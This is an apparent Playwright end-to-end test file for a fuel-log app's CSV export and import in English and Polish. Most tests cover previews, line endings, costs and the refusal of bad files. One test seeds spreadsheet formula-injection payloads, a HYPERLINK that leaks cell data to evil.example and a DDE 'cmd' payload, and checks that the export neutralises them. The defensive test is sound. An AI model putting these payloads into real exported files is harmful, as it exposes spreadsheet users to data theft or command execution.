// CSV export and import on the "your data" page in Chromium, as a user meets them: a real download,
// a real file chooser, the preview with a refused row, the import written, our own costs file taken
// back into a new vehicle, and bad files refused with their message and nothing changed; in English
// and Polish.
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { wstawWartosci } from '../src/lang/plural';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { appUrl, launch, phoneContext } from './browser';
import { openDbTool, readDb, seed, type SeedData } from './seed';
import { CostsPage } from './pages/costs';
import { ImportPreviewPart, KopiaPage, watchProgress } from './pages/kopia';
import { LogListPage } from './pages/log';
import { ShellPage } from './pages/shell';
import { VehicleListPage } from './pages/vehicles';
import type { Fields } from '../src/lib/values';
import { en } from '../src/lang/dict/en';
import { pl } from '../src/lang/dict/pl';

let browser: Browser;
/**
 * Shared with afterEach, which closes it; here openKopia is called once in each test, so one
 * variable is enough.
 */
let context: BrowserContext | undefined;

beforeAll(async () => { browser = await launch(); });
afterAll(async () => { await browser?.close(); });
afterEach(async () => { await context?.close(); context = undefined; });

const DICTS = { en, pl } as const;
type Language = keyof typeof DICTS;

/**
 * The Opel refuelling falls between the two of Fiat by date, so an export of all vehicles shows
 * whether rows are ordered by date or by vehicle. The second Fiat row has no price, to show how an
 * unknown cost is exported.
 */
const logOf = (lang: Language): SeedData => ({
  ustawienia: { dlugosc: 'km', pojemnosc: 'l', waluta: 'PLN', lang, keyboard: 1 },
  auta: [{ nazwa: 'Fiat', opis: '', aktywny: 1, synchro: 0 }, { nazwa: 'Opel', opis: '', aktywny: 0, synchro: 0 }],
  tankowania: [
    { data: '2024-01-05', przebieg: 10000, ilosc: 40, cena: 6.5, f: 1, r: 0 },
    { data: '2024-01-20', przebieg: 10500, ilosc: 36, cena: '', f: 1, r: 1, spalanie: 7.2 },
    { data: '2024-01-10', przebieg: 700, ilosc: 30, cena: 6, f: 1, r: 0, id_auto: 2 },
  ],
});

type CostRow = [idAuto: number, data: string, przebieg: number | '', kategoria: string, kwota: number, notatka: string];

/** Writes other costs into the seeded database (the seed knows none), before the app opens it. */
async function seedCosts(page: Page, rows: readonly CostRow[]): Promise<void> {
  await openDbTool(page);
  for (const row of rows) {
    await page.evaluate((args) => window.dbtool!.query('INSERT INTO koszt (id_auto, data, przebieg, kategoria, kwota, notatka) VALUES (?, ?, ?, ?, ?, ?)', args), [...row]);
  }
  await page.evaluate(() => window.dbtool!.release());
}

/** Each stored cost with its vehicle's name, oldest first; the database is released again afterwards. */
async function storedCosts(page: Page): Promise<Fields[]> {
  await openDbTool(page);
  const rows = await page.evaluate(() => window.dbtool!.query(
    'SELECT a.nazwa, k.data, k.przebieg, k.kategoria, k.kwota, k.notatka FROM koszt k JOIN auto a ON a.id = k.id_auto ORDER BY k.data, k.id'));
  await page.evaluate(() => window.dbtool!.release());
  return rows;
}

async function openKopia(lang: Language, data: SeedData, prepare: (page: Page) => Promise<void> = () => Promise.resolve(), costs: readonly CostRow[] = []): Promise<{ page: Page; kopia: KopiaPage }> {
  context = await phoneContext(browser, { locale: lang === 'pl' ? 'pl-PL' : 'en-GB' });
  const page = await context.newPage();
  await prepare(page);
  await seed(page, data);
  if (costs.length) await seedCosts(page, costs);
  await page.goto(appUrl());
  const shell = new ShellPage(page);
  await shell.waitOnlyPage('tankowanie-lista');
  const list = new LogListPage(page);
  await list.toggleMenu();
  await list.menuRegion().locator('a[href="#kopia"]').click();
  await shell.waitOnlyPage('kopia');
  return { page, kopia: new KopiaPage(page) };
}

/** Back on the page after reading the database (which leaves it). */
async function reopen(page: Page): Promise<void> {
  // Goes straight to the page by its hash, without the menu.
  await page.goto(`${appUrl()}#kopia`);
  await new ShellPage(page).waitOnlyPage('kopia');
}

const FUELLY = [
  'car_name,model,mpg,odometer,miles,gallons,price,city_percentage,fuelup_date,date_added,tags,notes,missed_fuelup,partial_fuelup,latitude,longitude,brand',
  'Civic,Honda Civic,,12000,,10,3.5,50,2024-01-15,,,,0,0,,,',
  'Civic,Honda Civic,,12300,300,9,3.6,50,1/29/24,,,,0,1,,,',
  'Civic,Honda Civic,,not read,350,10,3.4,50,2/13/24,,,,1,0,,,',
  'Civic,Honda Civic,,12700,400,11,3.4,50,2/20/24,,,,1,0,,,',
  'Mazda 3,,,500,,11,3.2,50,2024-02-01,,,,0,0,,,',
].join('\n');

/**
 * A Buffer is passed on byte for byte, which the binary case needs; a string is encoded as UTF-8.
 */
const csv = (name: string, text: string | Buffer) => ({ name, mimeType: 'text/csv', buffer: Buffer.isBuffer(text) ? text : Buffer.from(text) });

describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
  const t = DICTS[lang];
  // Falls back to the English text where the chosen dictionary has no entry for the key.
  const text = (key: keyof typeof en) => t[key] ?? en[key];

  it('exports the active vehicle\'s refuellings, oldest first, or those of all vehicles', async () => {
    const { kopia } = await openKopia(lang, logOf(lang));
    expect(await kopia.scope('aktywny').isChecked()).toBe(true);
    const one = await kopia.download('eksport');
    expect(one.name).toMatch(/^odoleo-\d{4}-\d{2}-\d{2}\.csv$/);
    // The export says what it saved.
    await kopia.infoDialog().waitFor();
    expect(await kopia.infoMessage().innerText()).toBe(wstawWartosci(text('csv_zapisano'), { n: 2, name: one.name }, lang));
    await kopia.closeInfo();
    expect(one.text.split('\r\n')).toEqual([
      'vehicle,date,odometer,amount,price_per_unit,total_cost,full,reserve,consumption,distance_unit,volume_unit,currency,missed,note,tank,fuel,grade,station',
      'Fiat,2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,,1,benzyna,,',
      'Fiat,2024-01-20,10500,36,,,1,1,7.2,km,l,PLN,0,,1,benzyna,,',
      '',
    ]);
    await kopia.scope('wszystkie').check();
    const all = await kopia.download('eksport');
    expect(all.text.split('\r\n').slice(1, -1).map((l) => l.split(',').slice(0, 2).join(','))).toEqual(['Fiat,2024-01-05', 'Opel,2024-01-10', 'Fiat,2024-01-20']);
  });

  it('imports a Fuelly file: the preview with the refused row, then the vehicles and refuellings written', async () => {
    const { page, kopia } = await openKopia(lang, logOf(lang));
    await kopia.choose('import', csv('fuelly.csv', FUELLY));
    const preview = new ImportPreviewPart(kopia);
    await preview.waitShown();
    expect(await preview.format().innerText()).toBe(text('csv_format_fuelly'));
    const vehicles = await preview.vehicles();
    expect(vehicles.map((v) => [v.name, v.count])).toEqual([['Civic', '4'], ['Mazda 3', '1']]);
    expect(vehicles[0].target).toBe(text('csv_cel_nowy').replace('{name}', 'Civic'));
    expect(await preview.refused().allInnerTexts()).toEqual([
      text('csv_linia').replace('{line}', '4').replace('{reason}', text('powod_liczba').replace('{field}', text('pole_przebieg'))),
    ]);
    // The log keeps the missed fill-up mark, so the file's marks are imported as it.
    expect(await preview.missed().innerText()).toBe(text('csv_pominiete_znacznik').replace('{n}', '1'));
    // Miles and gallons against km and litres: converted unless the numbers are kept.
    await preview.choice('convert', '0').check();
    await preview.total().waitFor();
    expect(await preview.total().innerText()).toBe(text('csv_do_importu').replace('{n}', '4'));

    await preview.importButton().click();
    await kopia.infoDialog().waitFor();
    expect(await kopia.infoMessage().innerText()).toBe(wstawWartosci(text('csv_zaimportowano'), { n: 4, m: 2 }, lang));
    const db = await readDb(page);
    expect(db.auto.map((a) => [a.nazwa, a.opis, a.aktywny])).toEqual([['Fiat', '', 1], ['Opel', '', 0], ['Civic', 'Honda Civic', 0], ['Mazda 3', '', 0]]);
    const civic = db.tankowanie.filter((r) => r.id_auto === db.auto[2].id);
    expect(civic.map((r) => [r.data, r.przebieg, r.ilosc, r.cena, r.f, r.spalanie])).toEqual([
      ['2024-01-15', 12000, 10, 3.5, 1, ''], ['2024-01-29', 12300, 9, 3.6, 0, ''], ['2024-02-20', 12700, 11, 3.4, 1, ''],
    ]);
    // Marked as following a missed fill-up, so no consumption reaches across the gap.
    expect(civic.map((r) => r.pominiete)).toEqual([0, 0, 1]);
  });

  it('imports a file whose lines end in CRLF, LF and CR in turn with every row, each note as written', async () => {
    const { page, kopia } = await openKopia(lang, logOf(lang));
    const header = 'vehicle,date,odometer,amount,price_per_unit,total_cost,full,reserve,consumption,distance_unit,volume_unit,currency,missed,note';
    const rows = [1, 2, 3, 4, 5, 6].map((i) => `Mixed,2024-02-0${i},${20000 + i * 100},40,6.5,,1,0,,km,l,PLN,0,${i === 3 ? '"two\r\nlines"' : `note ${i}`}`);
    const ends = ['\r\n', '\n', '\r'];
    await kopia.choose('import', csv('mixed.csv', [header, ...rows].map((l, i) => l + ends[i % 3]).join('')));
    const preview = new ImportPreviewPart(kopia);
    await preview.waitShown();
    expect((await preview.vehicles()).map((v) => [v.name, v.count])).toEqual([['Mixed', '6']]);
    expect(await preview.refused().count()).toBe(0);
    expect(await preview.total().innerText()).toBe(text('csv_do_importu').replace('{n}', '6'));

    await preview.importButton().click();
    await kopia.infoDialog().waitFor();
    const db = await readDb(page);
    const mixed = db.auto.find((a) => a.nazwa === 'Mixed');
    expect(db.tankowanie.filter((r) => r.id_auto === mixed?.id).map((r) => [r.data, r.notatka])).toEqual(
      [1, 2, 3, 4, 5, 6].map((i) => [`2024-02-0${i}`, i === 3 ? 'two\r\nlines' : `note ${i}`]));
  });

  it('exports the active vehicle\'s other costs in a file of their own, which imports back into a new vehicle on another profile', async () => {
    const costs: CostRow[] = [
      [1, '2024-01-15', 10400, 'serwis', 250.5, 'oil "5W30", filters'],
      [1, '2024-02-01', '', 'mycie', 30, ''],
      [1, '2024-02-10', 10800, 'oplaty_drogowe', 12.4, 'A4'],
      [2, '2024-01-12', 800, 'parking', 5, 'not the active vehicle\'s'],
    ];
    const { page, kopia } = await openKopia(lang, logOf(lang), undefined, costs);
    const shell = new ShellPage(page);
    const [first, file] = await kopia.downloads('eksport', 2);
    expect(file.name).toMatch(/^odoleo-koszty-\d{4}-\d{2}-\d{2}\.csv$/);
    await kopia.infoDialog().waitFor();
    expect(await kopia.infoMessage().innerText()).toBe(
      `${wstawWartosci(text('csv_zapisano'), { n: 2, name: first.name }, lang)} ${wstawWartosci(text('csv_zapisano_koszty'), { n: 3, name: file.name }, lang)}`);
    expect(file.text.split('\r\n')).toEqual([
      'vehicle,date,odometer,category,amount,currency,note',
      // The categories are named in the language of the settings.
      `Fiat,2024-01-15,10400,${text('kategoria_serwis')},250.5,PLN,"oil ""5W30"", filters"`,
      `Fiat,2024-02-01,,${text('kategoria_mycie')},30,PLN,`,
      `Fiat,2024-02-10,10800,${text('kategoria_oplaty_drogowe')},12.4,PLN,A4`,
      '',
    ]);
    const exported = (await storedCosts(page)).filter((k) => k.nazwa === 'Fiat');
    expect(exported).toHaveLength(3);
    await page.goto(`${appUrl()}#koszty`);
    await shell.waitOnlyPage('koszty');
    const costsPage = new CostsPage(page);
    await costsPage.waitCount(3);
    const listed = await costsPage.entries();
    await context?.close();

    // Another profile, whose active vehicle is not in the file: the costs go to a new vehicle of the file's name.
    const other = await openKopia(lang, { ...logOf(lang), auta: [{ nazwa: 'Opel', opis: '', aktywny: 1, synchro: 0 }], tankowania: [] });
    await other.kopia.choose('import', csv(file.name, file.text));
    const preview = new ImportPreviewPart(other.kopia);
    await preview.waitShown();
    expect(await preview.format().innerText()).toBe(text('csv_format_odoleo_koszty'));
    const vehicles = await preview.vehicles();
    expect(vehicles).toEqual([{ name: 'Fiat', count: '0', target: text('csv_cel_nowy').replace('{name}', 'Fiat') }]);
    expect(await preview.costs().innerText()).toBe(text('csv_koszty_do_importu').replace('{n}', '3'));
    expect(await preview.total().innerText()).toBe(text('csv_do_importu').replace('{n}', '0'));
    expect(await preview.refused().count()).toBe(0);
    await preview.importButton().click();
    await other.kopia.infoDialog().waitFor();
    expect(await other.kopia.infoMessage().innerText()).toBe(
      `${wstawWartosci(text('csv_zaimportowano'), { n: 0, m: 1 }, lang)} ${text('csv_zaimportowano_koszty').replace('{n}', '3')}`);
    expect(await storedCosts(other.page)).toEqual(exported);

    await other.page.goto(`${appUrl()}#auto-lista`);
    const vehicleList = new VehicleListPage(other.page);
    await vehicleList.waitShown();
    await vehicleList.choose('Fiat');
    const otherShell = new ShellPage(other.page);
    await otherShell.waitOnlyPage('tankowanie-lista');
    await otherShell.setHash('#koszty');
    await otherShell.waitOnlyPage('koszty');
    const otherCosts = new CostsPage(other.page);
    await otherCosts.waitCount(3);
    expect(await otherCosts.entries()).toEqual(listed);
  });

  it('writes a vehicle\'s name and notes that a spreadsheet would run behind an apostrophe, and imports them back as they were', async () => {
    const nazwa = '=HYPERLINK("http://evil.example/?x="&A1,"Click")';
    const { kopia } = await openKopia(lang, {
      ...logOf(lang),
      auta: [{ nazwa, opis: '', aktywny: 1, synchro: 0 }],
      tankowania: [{ data: '2024-01-05', przebieg: 10000, ilosc: 40, cena: 6.5, f: 1, r: 0, notatka: '@SUM(1+1)' }],
    }, undefined, [[1, '2024-01-15', '', 'serwis', 10, "+cmd|' /C calc'!A0"]]);
    const [refuellings, costs] = await kopia.downloads('eksport', 2);
    expect(refuellings.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,'@SUM(1+1),1,benzyna,,`);
    expect(costs.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-15,,${text('kategoria_serwis')},10,PLN,'+cmd|' /C calc'!A0`);
    await context?.close();

    const other = await openKopia(lang, { ...logOf(lang), auta: [{ nazwa: 'Opel', opis: '', aktywny: 1, synchro: 0 }], tankowania: [] });
    for (const file of [refuellings, costs]) {
      await other.kopia.choose('import', csv(file.name, file.text));
      const preview = new ImportPreviewPart(other.kopia);
      await preview.waitShown();
      expect((await preview.vehicles()).map((v) => v.name)).toEqual([nazwa]);
      await preview.importButton().click();
      await other.kopia.infoDialog().waitFor();
      await other.kopia.closeInfo();
    }
    await openDbTool(other.page);
    const stored = await other.page.evaluate(async () => [
      await window.dbtool!.query('SELECT a.nazwa, t.notatka FROM tankowanie t JOIN auto a ON a.id = t.id_auto'),
      await window.dbtool!.query('SELECT a.nazwa, k.notatka FROM koszt k JOIN auto a ON a.id = k.id_auto'),
    ]);
    await other.page.evaluate(() => window.dbtool!.release());
    expect(stored).toEqual([[{ nazwa, notatka: '@SUM(1+1)' }], [{ nazwa, notatka: "+cmd|' /C calc'!A0" }]]);
  });

  it('a file of 10,000 refuellings moves the progress bar while it is read and while it is written', async () => {
    const rows = ['vehicle,date,odometer,amount,price_per_unit,total_cost,full,reserve,consumption,distance_unit,volume_unit,currency'];
    const day0 = Date.UTC(1990, 0, 1);
    for (let i = 0; i < 10000; i++) {
      rows.push(`Long,${new Date(day0 + i * 86400000).toISOString().slice(0, 10)},${1000 + i * 400},${30 + (i % 9)},6.1,,1,0,,km,l,PLN`);
    }
    const { page, kopia } = await openKopia(lang, logOf(lang), watchProgress);
    await kopia.choose('import', csv('long.csv', rows.join('\n')));
    const preview = new ImportPreviewPart(kopia);
    await preview.waitShown();
    const whileReading = await page.evaluate(() => window.__progressSeen ?? []);
    await preview.importButton().click();
    await kopia.infoDialog().waitFor();
    expect(await kopia.infoMessage().innerText()).toBe(wstawWartosci(text('csv_zaimportowano'), { n: 10000, m: 1 }, lang));
    const all = await page.evaluate(() => window.__progressSeen ?? []);
    const whileWriting = all.slice(whileReading.length);
    // The bar shows values between the start and the end, rising, in both phases.
    for (const phase of [whileReading, whileWriting]) {
      expect(phase.some((v) => v > 0 && v < 1), JSON.stringify(phase)).toBe(true);
    }
    expect((await readDb(page)).tankowanie).toHaveLength(10003);
  });

  it.each<[string, () => { name: string; mimeType: string; buffer: Buffer }, (m: string) => boolean]>([
    ['an empty file', () => csv('empty.csv', ''), (m) => m.startsWith(text('plik_pusty'))],
    ['a binary file', () => csv('photo.csv', Buffer.from([0x89, 0x50, 0x4e, 0x47, 0, 0, 0, 13, 1, 2, 3])), (m) => m.startsWith(text('plik_binarny'))],
    ['a file over the stated size', () => csv('huge.csv', Buffer.alloc(11 * 1024 * 1024, 'a')), (m) => m.startsWith(text('plik_za_duzy').replace('{max}', '10'))],
    ['a broken quote', () => csv('broken.csv', `${FUELLY.split('\n').slice(0, 2).join('\n')}\nCivic,"Honda,,1,,1,1,,2024-01-16,,,,0,0,,,\n`), (m) => m.startsWith(text('csv_zly_cudzyslow').replace('{line}', '3'))],
    // A table of no known format is offered to map instead (importMapper.test.ts); a single column is no table.
    ['a one-column file of no known format', () => csv('other.csv', 'when\n1\n'), (m) => m.includes(text('csv_format_fuelly')) && m.includes(text('csv_format_lubelogger')) && m.includes(text('csv_format_odoleo_koszty'))],
  ])('%s is refused with a clear message and nothing changes', async (_name, file, check) => {
    const { page, kopia } = await openKopia(lang, logOf(lang));
    const before = await readDb(page);
    await reopen(page);
    await kopia.choose('import', file());
    await kopia.infoDialog().waitFor();
    const message = await kopia.infoMessage().innerText();
    expect(check(message), message).toBe(true);
    expect(message).toContain(text('kopia_nic_nie_zmieniono'));
    expect(await readDb(page)).toEqual(before);
  });
});
